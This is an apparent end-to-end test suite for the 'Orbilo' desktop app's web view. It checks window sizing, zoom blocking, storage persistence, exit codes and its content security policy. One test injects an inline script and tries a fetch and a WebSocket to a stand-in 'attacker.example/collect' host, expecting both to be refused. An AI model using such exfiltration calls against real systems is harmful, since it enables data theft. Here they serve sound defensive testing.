// The real host under Xvfb, driven through WebKitWebDriver (the automation build variant).
import { after, before, describe, it } from "node:test";
import assert from "node:assert/strict";
import { colourCount, makeSandbox, releasedBinary, runToEnd, startHost } from "./harness.mjs";

describe("main window", () => {
  let host, sandbox, session;

  before(async () => {
    host = await startHost();
    ({ sandbox, session } = host);
  });

  after(() => host?.stop());

  it("opens at 1360 × 880 with the entry document rendered", async () => {
    assert.equal(await session.title(), "Orbilo");
    // The first frames after the load may still lack the font and the logo.
    await session.executeAsync(`
      const done = arguments[arguments.length - 1];
      const painted = () => requestAnimationFrame(() => requestAnimationFrame(() => done()));
      const ready = () => document.fonts.ready.then(() => Promise.all([...document.images].map((i) => i.decode()))).then(painted);
      document.readyState === "complete" ? ready() : addEventListener("load", ready, {once: true});
    `);
    const page = await session.execute(
      "return {w: innerWidth, h: innerHeight, origin: location.origin, root: document.getElementById('root').childElementCount}",
    );
    assert.deepEqual(page, { w: 1360, h: 880, origin: "orbilo://orbilo.localhost", root: 1 });
    const rect = await session.command("GET", "/window/rect");
    assert.deepEqual([rect.width, rect.height], [1360, 880]);
    const colours = colourCount(await session.screenshot(), sandbox.root);
    assert.ok(colours > 16, `the screenshot is blank (${colours} colours)`);
  });

  it("serves the policy that blocks an injected inline script", async () => {
    const outcome = await session.executeAsync(`
      const done = arguments[arguments.length - 1];
      document.addEventListener("securitypolicyviolation", (e) => done({ran: !!window.injected, directive: e.effectiveDirective}), {once: true});
      const s = document.createElement("script");
      s.textContent = "window.injected = true";
      document.head.append(s);
    `);
    assert.deepEqual(outcome, { ran: false, directive: "script-src-elem" });
  });

  it("lets the page connect to the device API alone and open no frames", async () => {
    // Each attempt reports the directive that refused it, or null when the policy let it through.
    const refusals = await session.executeAsync(`
      const done = arguments[arguments.length - 1];
      const attempt = (start) => new Promise((settle) => {
        const refused = (e) => settle(e.effectiveDirective);
        document.addEventListener("securitypolicyviolation", refused, {once: true});
        start().then(() => {
          document.removeEventListener("securitypolicyviolation", refused);
          settle(null);
        });
      });
      const fetched = (url) => () => fetch(url).then(() => {}, () => new Promise((r) => setTimeout(r, 0)));
      const socket = (url) => () => new Promise((ended) => {
        const s = new WebSocket(url);
        s.onerror = s.onclose = () => setTimeout(ended, 0);
      });
      const frame = (src) => () => new Promise((ended) => {
        const f = document.createElement("iframe");
        f.src = src;
        f.onload = f.onerror = () => setTimeout(ended, 0);
        document.body.append(f);
        setTimeout(ended, 2000);
      });
      (async () => done({
        elsewhere: await attempt(fetched("https://attacker.example/collect")),
        socketElsewhere: await attempt(socket("wss://attacker.example/")),
        deviceApi: await attempt(fetched("https://localhost:8443/health")),
        liveChannel: await attempt(socket("wss://localhost:8443/app/orbilo")),
        sameOriginFrame: await attempt(frame(location.origin + "/index.html")),
      }))();
    `);
    assert.deepEqual(refusals, {
      elsewhere: "connect-src",
      socketElsewhere: "connect-src",
      deviceApi: null,
      liveChannel: null,
      sameOriginFrame: "frame-src",
    });
  });

  it("refuses to shrink below 390 × 620 and has no upper limit", async () => {
    const rows = [
      [{ width: 200, height: 300 }, [390, 620]],
      [{ width: 1500, height: 950 }, [1500, 950]],
      [{ width: 1360, height: 880 }, [1360, 880]],
    ];
    for (const [asked, inner] of rows) {
      await session.command("POST", "/window/rect", asked);
      assert.deepEqual(await session.execute("return [innerWidth, innerHeight]"), inner, JSON.stringify(asked));
    }
  });

  it("does not zoom the page with Ctrl and plus or minus", async () => {
    const control = "\uE009";
    for (const key of ["+", "=", "-"]) {
      const press = [
        { type: "keyDown", value: control },
        { type: "keyDown", value: key },
        { type: "keyUp", value: key },
        { type: "keyUp", value: control },
      ];
      await session.command("POST", "/actions", { actions: [{ type: "key", id: "keyboard", actions: press }] });
      assert.equal(await session.execute("return innerWidth"), 1360, `Ctrl+${key}`);
    }
  });

  it("ends with status 0 when the window is closed", async () => {
    await session.command("DELETE", "/window");
    assert.equal(await session.exitStatus(), 0);
  });
});

describe("web view data", () => {
  it("keeps local storage from one start to the next", async () => {
    const sandbox = makeSandbox();
    try {
      const first = await startHost({ sandbox });
      await first.session.execute("localStorage.setItem('cq-space', '42')");
      await first.session.command("DELETE", "/window");
      assert.equal(await first.session.exitStatus(), 0);
      await first.stop();

      const second = await startHost({ sandbox });
      try {
        assert.equal(await second.session.execute("return localStorage.getItem('cq-space')"), "42");
      } finally {
        await second.stop();
      }
    } finally {
      sandbox.remove();
    }
  });
});

describe("start-up failure", () => {
  it("ends with 101 and the reason on standard error when there is no display", async () => {
    const sandbox = makeSandbox();
    try {
      const env = { ...sandbox.env };
      delete env.DISPLAY;
      delete env.WAYLAND_DISPLAY;
      const { status, stderr } = await runToEnd(releasedBinary, env);
      assert.equal(status, 101);
      assert.match(stderr, /^Unable to start Orbilo: cannot open display/m);
    } finally {
      sandbox.remove();
    }
  });
});
